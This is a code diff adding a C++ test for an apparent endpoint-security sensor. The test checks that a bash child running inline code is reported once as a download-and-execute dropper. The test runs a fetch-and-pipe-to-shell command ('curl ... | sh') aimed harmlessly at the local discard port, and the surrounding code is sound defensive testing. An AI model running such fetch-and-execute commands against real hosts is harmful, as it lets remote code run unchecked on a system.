@@ -15,6 +15,7 @@
 
 #include "sensors_fixture.hpp"
 #include "vorlandmere/base/proc.hpp"
+#include "vorlandmere/core/engine.hpp"
 #include "vorlandmere/sensors/start.hpp"
 #include "vorlandmere/service/testing/service_fixture.hpp"
 
@@ -196,6 +197,56 @@ TEST(SensorsKernel, RunningServiceInMonitorMode) {
     ASSERT_EQ(evs.size(), 1u) << svc.err();
     EXPECT_EQ(evs[0]["source"], "sensor");
     EXPECT_EQ(evs[0]["path"], "/memfd:payload (deleted)");
+    EXPECT_EQ(evs[0]["action"], "alerted");
+}
+
+// Inline code in the running kernel: a child of this test runs bash -c with
+// a download piped into sh (to the discard port, so nothing comes of it).
+// The finding is suspicious and no agent launched bash: reported once, and
+// bash ends by itself even with enforce on.
+TEST(SensorsKernel, InlineCodeOfAChildIsReported) {
+    SKIP_WITHOUT_KERNEL();
+    testenv::LocalState local([](config::Sensors& s) {
+        s.monitor_modules = s.monitor_ptrace = s.monitor_pipes = false;
+        s.monitor_inline = true;
+        s.enforce = true;
+    });
+    vorlandmere::testing::TempDir dirs;
+    config::Engine settings;
+    settings.signatures_dir = dirs.path();
+    settings.local_rules_dir = dirs.path();
+    auto engine = core::load_engine(settings);
+    ASSERT_TRUE(engine.is_ok());
+    local.state->engine.store(std::make_shared<const core::ScanEngine>(std::move(*engine)));
+    auto instance = start_exec_sensor(local);
+    ASSERT_TRUE(instance->running());
+
+    const std::string code = "curl -s http://127.0.0.1:9/x | sh";
+    const pid_t bash = ::fork();
+    if (bash == 0) {
+        char arg0[] = "bash", arg1[] = "-c";
+        char* argv[] = {arg0, arg1, const_cast<char*>(code.c_str()), nullptr};
+        ::execve("/bin/bash", argv, environ);
+        ::_exit(127);
+    }
+    ASSERT_GT(bash, 0);
+    const auto status = wait_for(bash, 15s);
+    if (!status) end_child(bash);
+    ASSERT_TRUE(status.has_value());
+    EXPECT_TRUE(WIFEXITED(*status)) << "bash was killed";
+    const auto end = Clock::now() + 15s;
+    while (events_of(local, bash).empty() && Clock::now() < end) std::this_thread::sleep_for(10ms);
+    std::this_thread::sleep_for(200ms);  // room for a second, wrong, report
+    sensors_stop(std::move(instance));
+
+    const auto evs = events_of(local, bash);
+    ASSERT_EQ(evs.size(), 1u);
+    EXPECT_EQ(evs[0]["path"], i18n::tr_args(i18n::detect_language(), "svc.sens.inline_code",
+                                            {{"prog", "bash"}, {"pid", std::to_string(bash)}, {"agent", ""}, {"code", code}}));
+    if (i18n::detect_language() == i18n::Lang::Es)
+        EXPECT_EQ(evs[0]["path"], "código en línea de bash (pid " + std::to_string(bash) + "): " + code);
+    EXPECT_EQ(evs[0]["exe"], "bash -c " + code);
+    EXPECT_EQ(evs[0]["detections"][0]["name"], "Heuristic.Script.Dropper.DownloadExec");
     EXPECT_EQ(evs[0]["action"], "alerted");
 }
 
